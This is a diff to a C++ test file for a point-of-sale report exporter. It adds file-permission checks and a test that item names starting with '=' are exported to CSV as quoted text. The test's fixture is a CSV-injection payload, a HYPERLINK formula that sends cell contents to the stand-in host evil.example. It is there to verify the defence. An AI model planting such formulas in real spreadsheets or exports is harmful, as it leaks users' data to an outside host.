@@ -1,5 +1,7 @@
 // A report leaves the program as CSV that a CSV reader reads back to the same figures, and
 // as a printed document that holds its charts as pictures.
+#include <algorithm>
+
 #include <gtest/gtest.h>
 
 #include <QFile>
@@ -13,6 +15,7 @@
 #include "reports/reportrun.h"
 #include "tests/reports/historyfixture.h"
 #include "tests/support/csvparser.h"
+#include "tests/support/filemode.h"
 #include "tests/support/salefixtures.h"
 #include "tests/support/testdb.h"
 #include "ui/qtreportprinter.h"
@@ -61,13 +64,16 @@ protected:
 
 TEST_F(ReportOutput, CsvReadsBackToTheReportsFigures)
 {
+    const ScopedUmask desktop;
     QTemporaryDir dir;
+    const QString reports = dir.filePath(QStringLiteral("reports"));
     for (const ReportKind kind : {ReportKind::Day, ReportKind::SalesByItem, ReportKind::TableUse,
                                   ReportKind::PeakHours}) {
         const ReportResult result = run(kind);
         SCOPED_TRACE(reportSlug(kind).toStdString());
-        const CsvExport out = exportCsv(result, dir.path());
+        const CsvExport out = exportCsv(result, reports);
         ASSERT_TRUE(out.written) << out.error.toStdString();
+        EXPECT_EQ(modeOf(out.path), 0600);
         EXPECT_TRUE(out.path.endsWith(reportSlug(kind) + QStringLiteral("-2026-12-22.csv")));
         QFile file(out.path);
         ASSERT_TRUE(file.open(QIODevice::ReadOnly));
@@ -94,7 +100,7 @@ TEST_F(ReportOutput, CsvReadsBackToTheReportsFigures)
             }
         }
         // A second export of the same report keeps the first file.
-        const CsvExport again = exportCsv(result, dir.path());
+        const CsvExport again = exportCsv(result, reports);
         EXPECT_NE(again.path, out.path);
         EXPECT_TRUE(QFile::exists(out.path));
     }
@@ -109,6 +115,34 @@ TEST_F(ReportOutput, CsvReadsBackToTheReportsFigures)
     EXPECT_TRUE(names.contains(QStringLiteral("Café\nau lait")));
     EXPECT_TRUE(csvOf(items.table).contains("\"Chips, \"\"Sea Salt\"\"\""));
     EXPECT_TRUE(csvOf(items.table).contains("12345.67"));
+    EXPECT_EQ(modeOf(reports), 0700);
+}
+
+// An item whose code and description are formulas, sold: the spreadsheet that opens the
+// export reads both as text; the amounts beside them stay numbers.
+TEST_F(ReportOutput, AFormulaTypedIntoAnItemReachesTheSpreadsheetAsText)
+{
+    Database& db = t.db();
+    const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")");
+    fixtureItem(db, QStringLiteral("=EVIL"), link, cents(100));
+    FixtureSale s;
+    s.at = QStringLiteral("2026-12-22 20:00:00");
+    s.lines << FixtureLine{QStringLiteral("=EVIL"), 2, cents(200)};
+    s.cash = s.total();
+    writeFixtureSale(db, s);
+
+    const QByteArray bytes = csvOf(run(ReportKind::SalesByItem).table);
+    const QList<QStringList> records = parseCsv(bytes);
+    const auto evil = std::find_if(records.begin(), records.end(), [](const QStringList& r) {
+        return r.value(2).endsWith(QLatin1String("=EVIL"));
+    });
+    ASSERT_NE(evil, records.end()) << bytes.toStdString();
+    EXPECT_EQ(evil->value(1), QLatin1Char('\'') + link);
+    EXPECT_EQ(evil->value(2), QStringLiteral("'=EVIL"));
+    EXPECT_TRUE(evil->contains(QStringLiteral("2.00"))) << evil->join(u'|').toStdString();
+    for (const QStringList& record : records)
+        for (const QString& field : record)
+            EXPECT_FALSE(field.startsWith(u'=')) << field.toStdString();
 }
 
 TEST_F(ReportOutput, CsvOpensRightInTheHallsSpreadsheet)
